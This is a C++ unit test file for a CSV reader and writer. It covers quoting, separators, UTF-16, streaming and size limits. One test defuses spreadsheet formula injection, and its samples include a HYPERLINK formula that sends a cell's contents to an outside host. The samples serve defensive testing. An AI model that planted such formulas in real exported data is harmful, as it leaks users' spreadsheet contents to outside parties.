// Reading CSV as spreadsheets write it, and quoting a cell for writing.
#include "exchange/csv.h"

#include <gtest/gtest.h>

#include "tests/support/case_name.h"
#include "text/escape.h"

namespace klas {
namespace {

using Rows = std::vector<std::vector<std::string>>;

struct ReadCase {
  std::string what;
  std::string text;
  Rows rows;
  std::vector<int> numbers;  // the rows' numbers as a spreadsheet shows them
};

class ReadsCsv : public ::testing::TestWithParam<ReadCase> {};

TEST_P(ReadsCsv, AsASpreadsheetWroteIt) {
  auto read = ReadCsv(GetParam().text);
  ASSERT_TRUE(read.ok()) << read.status().message();
  Rows rows;
  std::vector<int> numbers;
  for (const CsvRow& row : read.value()) {
    rows.push_back(row.cells);
    numbers.push_back(row.number);
  }
  EXPECT_EQ(rows, GetParam().rows);
  EXPECT_EQ(numbers, GetParam().numbers);
}

INSTANTIATE_TEST_SUITE_P(
    Forms, ReadsCsv,
    ::testing::Values(
        ReadCase{"crlf line ends", "a,b\r\nc,d\r\n", {{"a", "b"}, {"c", "d"}}, {1, 2}},
        ReadCase{"lf line ends and no last one", "a,b\nc,d", {{"a", "b"}, {"c", "d"}}, {1, 2}},
        ReadCase{"byte order mark before a quoted first cell",
                 "\xEF\xBB\xBF\"Record\",x\r\n",
                 {{"Record", "x"}},
                 {1}},
        ReadCase{"quoted comma quote and line breaks",
                 "\"a, b\",\"say \"\"hi\"\"\",\"one\r\ntwo\nthree\"\r\nnext\r\n",
                 {{"a, b", "say \"hi\"", "one\r\ntwo\nthree"}, {"next"}},
                 {1, 2}},
        ReadCase{"blank lines are rows of their own",
                 "a\r\n\r\n\r\nb\r\n",
                 {{"a"}, {}, {}, {"b"}},
                 {1, 2, 3, 4}},
        ReadCase{"blanks around unquoted cells are kept", " a , b \n", {{" a ", " b "}}, {1}},
        ReadCase{"empty cells and a trailing comma", ",x,\n\"\"\n", {{"", "x", ""}, {""}}, {1, 2}},
        ReadCase{"old mac line ends", "a\rb\r", {{"a"}, {"b"}}, {1, 2}}),
    testing::CaseName<ReadCase>);

struct BrokenCase {
  std::string what;
  std::string text;
  std::string row;  // the row the message names
};

class RefusesCsv : public ::testing::TestWithParam<BrokenCase> {};

TEST_P(RefusesCsv, NamingTheRow) {
  auto read = ReadCsv(GetParam().text);
  ASSERT_FALSE(read.ok());
  EXPECT_TRUE(read.status().message().starts_with(GetParam().row + ":")) << read.status().message();
}

INSTANTIATE_TEST_SUITE_P(
    Broken, RefusesCsv,
    ::testing::Values(BrokenCase{"quote inside an unquoted cell", "a,b\r\nc,d\"e\r\n", "row 2"},
                      BrokenCase{"text after the closing quote", "a\n\"b\"c\n", "row 2"},
                      // The row that holds the open quote, counted before its line breaks.
                      BrokenCase{"quoted cell never closed", "a\r\n\r\n\"b\r\nc\r\nd", "row 3"}),
    testing::CaseName<BrokenCase>);

TEST(CsvCell, QuotesOnlyWhatASpreadsheetWouldMisread) {
  EXPECT_EQ(CsvCell("ANNA SMITH"), "ANNA SMITH");
  EXPECT_EQ(CsvCell(""), "");
  EXPECT_EQ(CsvCell("Fractions, halves"), "\"Fractions, halves\"");
  EXPECT_EQ(CsvCell("say \"hi\""), "\"say \"\"hi\"\"\"");
  EXPECT_EQ(CsvCell("  LEADING"), "\"  LEADING\"");
  EXPECT_EQ(CsvCell("a\nb"), "\"a\nb\"");
}

TEST(CsvCell, WrittenCellsReadBackAsTheyWere) {
  const std::vector<std::string> values{
      "  two blanks first", "comma, inside", "\"quoted\"", "", "plain", "ends in a blank "};
  std::string row;
  for (const std::string& value : values) {
    if (!row.empty()) {
      row += ',';
    }
    row += CsvCell(value);
  }
  auto read = ReadCsv(row + kCsvLineEnd);
  ASSERT_TRUE(read.ok()) << read.status().message();
  ASSERT_EQ(read.value().size(), 1u);
  EXPECT_EQ(read.value()[0].cells, values);
}

// The same rows, separated by each separator a spreadsheet saves with.
TEST(ReadCsv, ReadsCellsBetweenEachSeparatorAndKeepsTheOthersInsideCells) {
  const struct {
    char separator;
    std::string text;
  } cases[] = {
      {',', "a,\"b,c\",d;e\tf\r\n\"g\"\"h\",\r\n"},
      {';', "a;\"b,c\";d;e\tf\r\n\"g\"\"h\";\r\n"},
      {'\t', "a\t\"b,c\"\t\"d;e\tf\"\r\n\"g\"\"h\"\t\r\n"},
  };
  for (const auto& c : cases) {
    auto read = ReadCsv(c.text, c.separator);
    ASSERT_TRUE(read.ok()) << read.status().message();
    std::vector<std::vector<std::string>> rows;
    for (const CsvRow& row : read.value()) {
      rows.push_back(row.cells);
    }
    const std::vector<std::vector<std::string>> expected =
        c.separator == ','   ? Rows{{"a", "b,c", "d;e\tf"}, {"g\"h", ""}}
        : c.separator == ';' ? Rows{{"a", "b,c", "d", "e\tf"}, {"g\"h", ""}}
                             : Rows{{"a", "b,c", "d;e\tf"}, {"g\"h", ""}};
    EXPECT_EQ(rows, expected) << "separator " << int{c.separator};
  }
}

TEST(LikelySeparator, IsTheOneThatMakesTheFirstRowNameTheMostColumns) {
  const auto names = [](std::string_view cell) {
    return cell == "Record" || cell == "Student name" || cell == "Class" || cell == "A, B";
  };
  const std::vector<std::pair<std::string, char>> cases{
      {"Record,Student name,Class", ','},
      {"Record;Student name;Class", ';'},
      {"Record\tStudent name\tClass", '\t'},
      {"\"Record\";\"Student name\"", ';'},
      // A name holding a comma, quoted in a semicolon row.
      {"Record;\"A, B\"", ';'},
      // One column: any separator would do, and a comma is the default.
      {"Student name", ','},
      // No name at all: the comma, so that the row is told as it was read.
      {"ANNA;4B", ','},
      {"", ','},
      // One name either way: a tie goes to the comma.
      {"Record,x;Class", ','},
      // Quotes that pair up under no separator but a tab's.
      {"Record\t\"Class\"", '\t'},
  };
  for (const auto& [row, separator] : cases) {
    EXPECT_EQ(LikelySeparator(row, names), separator) << row;
  }
}

TEST(CsvReader, ChoosesItsSeparatorFromTheWholeFirstLineHoweverThePiecesCome) {
  const std::string text = "\xEF\xBB\xBFStudent name;Class\r\n\"A;\r\nB\";4,B\r\nC";
  for (std::size_t split = 0; split <= text.size(); ++split) {
    std::vector<std::vector<std::string>> rows;
    std::vector<std::string> lines_seen;
    CsvReader reader(
        [&](CsvRow& row) {
          rows.push_back(row.cells);
          return Status::Ok();
        },
        [&](std::string_view line) {
          lines_seen.emplace_back(line);
          return line.find(';') != std::string_view::npos ? ';' : ',';
        });
    ASSERT_TRUE(reader.Feed(text.substr(0, split)).ok());
    ASSERT_TRUE(reader.Feed(text.substr(split)).ok());
    ASSERT_TRUE(reader.Finish().ok());
    EXPECT_EQ(lines_seen, std::vector<std::string>{"Student name;Class"}) << "split at " << split;
    EXPECT_EQ(reader.separator(), ';');
    EXPECT_EQ(rows, (std::vector<std::vector<std::string>>{
                        {"Student name", "Class"}, {"A;\r\nB", "4,B"}, {"C"}}))
        << "split at " << split;
  }
  // A text of one line without a line end is chosen from at its end; one
  // with no line end for longer than a cell may be, from its start.
  for (const std::string& one :
       {std::string("x;y"), std::string(CsvReader::kLongestCell + 10, ';')}) {
    std::size_t seen = SIZE_MAX;
    CsvReader reader([](CsvRow&) { return Status::Ok(); },
                     [&](std::string_view line) {
                       seen = line.size();
                       return ';';
                     });
    ASSERT_TRUE(reader.Feed(one).ok());
    ASSERT_TRUE(reader.Finish().ok());
    EXPECT_EQ(seen, std::min(one.size(), CsvReader::kLongestCell));
  }
}

TEST(CsvReader, ReadsACharacterSetGivenWhateverPiecesItComesIn) {
  // "É;x\r\nÅ" in UTF-16 of little-endian units, its byte-order mark first.
  const std::string utf16("\xFF\xFE\xC9\0;\0x\0\r\0\n\0\xC5\0", 14);
  for (std::size_t piece = 1; piece <= utf16.size(); ++piece) {
    std::vector<std::vector<std::string>> rows;
    CsvReader reader(
        [&](CsvRow& row) {
          rows.push_back(row.cells);
          return Status::Ok();
        },
        ';');
    ASSERT_TRUE(reader.ReadAs("UTF-16").ok());
    for (std::size_t at = 0; at < utf16.size(); at += piece) {
      ASSERT_TRUE(reader.Feed(utf16.substr(at, piece)).ok()) << "pieces of " << piece;
    }
    ASSERT_TRUE(reader.Finish().ok()) << "pieces of " << piece;
    EXPECT_EQ(rows, (std::vector<std::vector<std::string>>{{"É", "x"}, {"Å"}}))
        << "pieces of " << piece;
  }
  // UTF-16 not given is refused, told by its mark or by ASCII's zero bytes;
  // zero bytes alone are no UTF-16.
  for (const std::string& text :
       {std::string("\xFF\xFE"
                    "a\0",
                    4),
        std::string("\xFE\xFF\0a", 4), std::string("a\0,\0", 4), std::string("\0a\0,", 4)}) {
    const auto read = ReadCsv(text);
    ASSERT_FALSE(read.ok()) << Escaped(text);
    EXPECT_TRUE(read.status().message().starts_with("the file is UTF-16")) << Escaped(text);
  }
  EXPECT_TRUE(ReadCsv(std::string("\0\0\0", 3)).ok());
  // Cut off inside a character: its row is named.
  CsvReader reader([](CsvRow&) { return Status::Ok(); });
  ASSERT_TRUE(reader.ReadAs("UTF-16LE").ok());
  ASSERT_TRUE(reader.Feed(std::string("a\0\n\0b", 5)).ok());
  const Status finished = reader.Finish();
  ASSERT_FALSE(finished.ok());
  EXPECT_EQ(finished.message(),
            "row 2: the byte 62h is no text in UTF-16LE: is that the file's character set?");
}

TEST(CsvCell, QuotesTheSeparatorItIsWrittenWithAndNoOther) {
  EXPECT_EQ(CsvCell("4;B", ';'), "\"4;B\"");
  EXPECT_EQ(CsvCell("8,5", ';'), "8,5");
  EXPECT_EQ(CsvCell("8,5", ','), "\"8,5\"");
  EXPECT_EQ(CsvCell("A\tB", '\t'), "\"A\tB\"");
  EXPECT_EQ(CsvCell("A\tB", ';'), "A\tB");
  EXPECT_EQ(CsvCell("a;b,c", '\t'), "a;b,c");
}

}  // namespace
}  // namespace klas

namespace klas {
namespace {

TEST(Inert, MarksWhatASpreadsheetWouldRunAndTakesExactlyThatMarkAway) {
  const std::vector<std::pair<std::string, std::string>> cases{
      {"=1+1", "'=1+1"},
      {"+1", "'+1"},
      {"-5", "'-5"},
      {"@HOME", "'@HOME"},
      {"\tTAB", "'\tTAB"},
      {"\rCR", "'\rCR"},
      {"=HYPERLINK(\"http://x.t/?\"&A2)", "'=HYPERLINK(\"http://x.t/?\"&A2)"},
      // A ' before such a value gets one more, so that it comes back too.
      {"'=X", "''=X"},
      {"''-1", "'''-1"},
      // Nothing else changes.
      {"'T HOOFT", "'T HOOFT"},
      {"'", "'"},
      {"ANNA", "ANNA"},
      {"", ""},
      {"A-B", "A-B"},
      {" =1", " =1"},
  };
  for (const auto& [value, cell] : cases) {
    EXPECT_EQ(Inert(value), cell) << value;
    EXPECT_EQ(WithoutInertMark(cell), value) << cell;
  }
}

TEST(CsvReader, TakesItsPiecesAsTheyComeAndStopsAtACellTooLong) {
  const std::string text = "\xEF\xBB\xBFStudent name,Class\r\n\"A,\r\nB\",4B\r\nC";
  // Split at every place, the byte-order mark's and a CR LF's included.
  for (std::size_t split = 0; split <= text.size(); ++split) {
    std::vector<std::vector<std::string>> rows;
    CsvReader reader([&](CsvRow& row) {
      rows.push_back(row.cells);
      return Status::Ok();
    });
    ASSERT_TRUE(reader.Feed(text.substr(0, split)).ok());
    ASSERT_TRUE(reader.Feed(text.substr(split)).ok());
    ASSERT_TRUE(reader.Finish().ok());
    EXPECT_EQ(rows, (std::vector<std::vector<std::string>>{
                        {"Student name", "Class"}, {"A,\r\nB", "4B"}, {"C"}}))
        << "split at " << split;
  }
  CsvReader reader([](CsvRow&) { return Status::Ok(); });
  const Status fed = reader.Feed("a\r\n" + std::string(CsvReader::kLongestCell + 2048, 'x'));
  ASSERT_FALSE(fed.ok());
  EXPECT_TRUE(reader.overflowed());
  EXPECT_EQ(fed.message(), "row 2: a cell longer than 64 KiB, far more than any field holds");
}

TEST(CsvReader, KeepsTheFirstCellsOfAWideRowAndCountsTheRest) {
  std::vector<CsvRow> rows;
  CsvReader reader([&](CsvRow& row) {
    rows.push_back(row);
    return Status::Ok();
  });
  std::string wide(CsvReader::kMostCells + 9, ',');
  wide.insert(CsvReader::kMostCells + 3, "x");
  ASSERT_TRUE(reader.Feed(wide + "\r\n" + std::string(2 * CsvReader::kMostCells, ',')).ok());
  ASSERT_TRUE(reader.Finish().ok());
  ASSERT_EQ(rows.size(), 2u);
  EXPECT_EQ(rows[0].cells.size(), CsvReader::kMostCells);
  EXPECT_EQ(rows[0].cells_beyond, 10u);
  EXPECT_EQ(rows[0].first_filled_beyond, CsvReader::kMostCells + 3);
  EXPECT_EQ(rows[1].first_filled_beyond, SIZE_MAX);
}

}  // namespace
}  // namespace klas
